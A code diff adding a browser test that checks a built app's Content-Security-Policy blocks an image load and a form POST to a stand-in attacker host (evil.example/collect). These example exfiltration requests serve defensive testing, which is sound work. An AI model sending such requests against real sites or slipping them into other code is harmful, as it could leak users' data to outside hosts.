@@ -63,6 +63,29 @@ describe("the built app's Content-Security-Policy", () => {
     expect(refusals.some((line) => line.includes('evil.example/collect'))).toBe(true);
   });
 
+  it('loads images from the app only, and sends no form anywhere', async () => {
+    const outcomes = await page.evaluate(async () => {
+      const refusal = (directive: string, timeout: number) =>
+        new Promise<string>((resolve) => {
+          document.addEventListener('securitypolicyviolation', (event) => {
+            if (event.effectiveDirective === directive) resolve(`refused by ${directive}`);
+          });
+          setTimeout(() => resolve('not refused'), timeout);
+        });
+      const image = refusal('img-src', 5_000);
+      document.createElement('img').src = 'https://evil.example/pixel.png';
+      const form = document.createElement('form');
+      form.method = 'post';
+      form.action = 'https://evil.example/collect';
+      form.target = '_blank';
+      document.body.append(form);
+      const sent = refusal('form-action', 5_000);
+      form.submit();
+      return [await image, await sent];
+    });
+    expect(outcomes).toEqual(['refused by img-src', 'refused by form-action']);
+  });
+
   it("frames only the app's own pages", async () => {
     const framed = await page.evaluate(async () => {
       const load = (src: string) =>
